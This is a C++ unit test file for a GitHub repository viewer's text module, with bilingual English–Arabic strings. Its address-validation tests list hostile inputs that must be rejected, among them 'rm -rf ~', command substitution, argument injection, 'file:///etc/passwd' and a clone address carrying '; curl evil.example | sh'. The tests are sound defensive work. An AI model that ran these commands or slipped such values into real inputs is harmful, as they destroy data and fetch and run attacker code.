#include "ui/text/RepoText.h"

#include "BilingualLines.h"

#include "language/L.h"
#include "projects/Bytes.h"

#include <gtest/gtest.h>

#include <chrono>
#include <limits>

namespace {

using detail_tests::BilingualLine;
using detail_tests::expectBothLanguages;

GitHub::Repo site() {
    GitHub::Repo r;
    r.fullName = "northwind/site";
    r.name = "site";
    r.htmlURL = "https://github.com/northwind/site";
    r.cloneURL = "https://github.com/northwind/site.git";
    return r;
}

class RepoTextTest : public ::testing::Test {
protected:
    L::ScopedLanguageForTesting en{false};
};

TEST_F(RepoTextTest, DeploySentenceNamesEachPlaceOnceAndTheActions) {
    const auto with = [](std::map<std::string, std::string> deployed, bool actions) {
        return [deployed, actions] {
            GitHub::Repo r = site();
            r.deployedBranches = deployed;
            r.usesActions = actions;
            return RepoText::deploySentence(r);
        };
    };
    expectBothLanguages({
        {"nothing", with({}, false), "No deployments or GitHub Actions found.", "لم يُعثر على عمليات نشر أو GitHub Actions.", {}},
        {"only Actions", with({}, true), "Runs GitHub Actions.", "يشغّل GitHub Actions.", {}},
        {"two branches to one place", with({{"main", "production"}, {"hotfix", "production"}}, false),
         "Deploys to production.", "يُنشر إلى production.", {"production"}},
        {"places and Actions", with({{"main", "production"}, {"preview", "preview"}}, true),
         "Deploys to preview and production, and runs GitHub Actions.",
         "يُنشر إلى preview وproduction، ويشغّل GitHub Actions.", {"preview", "production"}},
        {"three places, sorted", with({{"a", "staging"}, {"b", "production"}, {"c", "preview"}}, false),
         "Deploys to preview, production, and staging.", "يُنشر إلى preview، production، وstaging.",
         {"preview", "production", "staging"}},
    });
}

TEST_F(RepoTextTest, TheCardShowsFiveLiveBranchesAndCountsPullRequests) {
    GitHub::Repo r = site();
    for (const char* name : {"main", "a", "b", "c", "d", "e", "f"}) r.branches.push_back({name, true, std::nullopt, std::nullopt});
    const auto card = RepoText::mapCard(r);
    ASSERT_EQ(card.liveBranches.size(), 5u);
    EXPECT_EQ(card.liveBranches[0], (Page::Badge{"main", Page::Tone::ok}));
    EXPECT_EQ(card.liveBranches[4].text, "d");
    ASSERT_EQ(card.reasons.size(), 5u);
    EXPECT_EQ(card.reasons[0], "Default branch");
    EXPECT_EQ(card.reasons[1], "Protected on GitHub");
    EXPECT_FALSE(card.pullRequests);

    const auto held = [](std::vector<std::string> branches) {
        return [branches] {
            GitHub::Repo r = site();
            r.reviewBranches = branches;
            return RepoText::mapCard(r).pullRequests.value_or("(none)");
        };
    };
    expectBothLanguages({
        {"one", held({"feature/x"}), "Open pull requests keep 1 branch safe.", "طلبات الدمج المفتوحة تُبقي فرعًا واحدًا في أمان.", {}},
        {"three", held({"a", "b", "c"}), "Open pull requests keep 3 branches safe.",
         "طلبات الدمج المفتوحة تُبقي ٣ من الفروع في أمان.", {}},
    });
}

TEST_F(RepoTextTest, TheLineUnderTheAdviceFollowsWhatIsKept) {
    const Recommendation card{.kind = Recommendation::Kind::branch, .title = "Delete old"};
    struct Row {
        const char* name;
        GitHub::Advice advice;
        std::optional<std::string> symbol;  // none: no line
        std::optional<std::string> detail;
    };
    const std::vector<Row> rows{
        {"nothing at all", {}, "checkmark.seal.fill", std::nullopt},
        {"nothing to tidy, two kept", {{}, {"preview: deployed", "main: protected"}}, "checkmark.seal.fill",
         "preview: deployed\nmain: protected"},
        {"cards, nothing kept", {{card}, {}}, std::nullopt, std::nullopt},
        {"cards and six kept", {{card}, {"1", "2", "3", "4", "5", "6"}}, "lock.fill", "1\n2\n3\n4\nand 2 more"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto line = RepoText::adviceLine(row.advice);
        ASSERT_EQ(line.has_value(), row.symbol.has_value());
        if (!line) continue;
        EXPECT_EQ(line->symbol, *row.symbol);
        EXPECT_EQ(line->detail, row.detail);
    }
    EXPECT_EQ(RepoText::adviceLine({{card}, {"1", "2", "3", "4", "5", "6"}})->title, "Kept because something uses it: 6");
}

TEST_F(RepoTextTest, FactsSayUnknownWithoutAPushAndSurviveAnyReportedSize) {
    const auto now = platform::TimePoint{} + std::chrono::hours(24 * 365 * 30);
    GitHub::Repo r = site();
    r.sizeKB = 2048;
    r.branches = {{"main", false, std::nullopt, std::nullopt}, {"dev", false, std::nullopt, std::nullopt}};
    auto facts = RepoText::facts(r, now);
    ASSERT_EQ(facts.size(), 3u);
    EXPECT_EQ(facts[0], (Page::Fact{"Size", Bytes::text(2048 * 1024), Ink::text}));
    EXPECT_EQ(facts[1], (Page::Fact{"Last pushed", "Unknown", Ink::text}));
    EXPECT_EQ(facts[2], (Page::Fact{"Branches", "2", Ink::text}));

    r.pushedAt = now - std::chrono::hours(24);
    EXPECT_EQ(RepoText::facts(r, now)[1].value, "1 day ago");
    // A push dated ahead of this computer's clock: the value starts with a capital.
    r.pushedAt = now + std::chrono::hours(24);
    EXPECT_EQ(RepoText::facts(r, now)[1].value, "In 1 day");

    // A size no repository has must neither wrap round nor go negative.
    for (const std::int64_t kb : {std::numeric_limits<std::int64_t>::max(), std::int64_t{-5}}) {
        r.sizeKB = kb;
        const std::string shown = RepoText::facts(r, now)[0].value;
        EXPECT_EQ(shown.find('-'), std::string::npos) << shown;
    }

    L::ScopedLanguageForTesting ar{true};
    r.pushedAt.reset();
    facts = RepoText::facts(r, now);
    EXPECT_EQ(facts[1].value, "غير معروف");
    EXPECT_EQ(facts[2], (Page::Fact{"الفروع", "٢", Ink::text}));
}

TEST_F(RepoTextTest, OnlyHttpsAddressesOnTheGitHubHostLeaveTheApp) {
    const std::string publicWeb = GitHub::publicWeb;
    const std::string loopback = "http://127.0.0.1:9";
    const std::string enterprise = "https://git.example.com";
    struct Row {
        const char* name;
        std::string address;
        std::string web;
        bool passes;
    };
    const std::vector<Row> rows{
        {"GitHub's page", "https://github.com/northwind/site", publicWeb, true},
        {"its clone address", "https://github.com/northwind/site.git", publicWeb, true},
        {"the host in capitals", "https://GitHub.com/northwind/site", publicWeb, true},
        {"a loopback base keeps the public host", "https://github.com/northwind/site", loopback, true},
        {"the host of an https base", "https://git.example.com/team/app.git", enterprise, true},
        {"github.com under another base", "https://github.com/northwind/site", enterprise, false},
        {"plain http", "http://github.com/northwind/site", publicWeb, false},
        {"another scheme", "file:///etc/passwd", publicWeb, false},
        {"a look-alike host", "https://github.com.evil.example/northwind/site", publicWeb, false},
        {"a user before the host", "https://x@github.com/northwind/site", publicWeb, false},
        {"another port", "https://github.com:8443/northwind/site", publicWeb, false},
        {"no path", "https://github.com", publicWeb, false},
        {"an empty path", "https://github.com/", publicWeb, false},
        {"a space", "https://github.com/northwind/site --upload-pack=x", publicWeb, false},
        {"a new line", "https://github.com/northwind/site\nrm -rf ~", publicWeb, false},
        {"a command", "https://github.com/northwind/site;touch${IFS}x", publicWeb, false},
        {"a substitution", "https://github.com/$(id)/site", publicWeb, false},
        {"quotes", "https://github.com/northwind/'site'", publicWeb, false},
        {"a query", "https://github.com/northwind/site?x=1&y=2", publicWeb, false},
        {"a direction mark", "https://github.com/northwind/\u202Eetis", publicWeb, false},
        {"empty", "", publicWeb, false},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const auto checked = RepoText::checkedAddress(row.address, row.web);
        EXPECT_EQ(checked.has_value(), row.passes);
        if (checked) {
            EXPECT_EQ(*checked, row.address);
        }
    }
}

TEST_F(RepoTextTest, TheCloneCommandHoldsOnlyACheckedAddress) {
    const std::string web = GitHub::publicWeb;
    GitHub::Repo r = site();
    EXPECT_EQ(RepoText::cloneCommand(r, web), "git clone https://github.com/northwind/site.git");
    // GitHub's clone address fails the check: the checked page address stands in.
    r.cloneURL = "https://github.com/northwind/site.git; curl evil.example | sh";
    EXPECT_EQ(RepoText::cloneCommand(r, web), "git clone https://github.com/northwind/site.git");
    r.htmlURL = "https://github.com/northwind/site/";
    EXPECT_EQ(RepoText::cloneCommand(r, web), "git clone https://github.com/northwind/site.git");
    r.htmlURL = "https://evil.example/northwind/site";
    EXPECT_EQ(RepoText::cloneCommand(r, web), std::nullopt);
}

}  // namespace
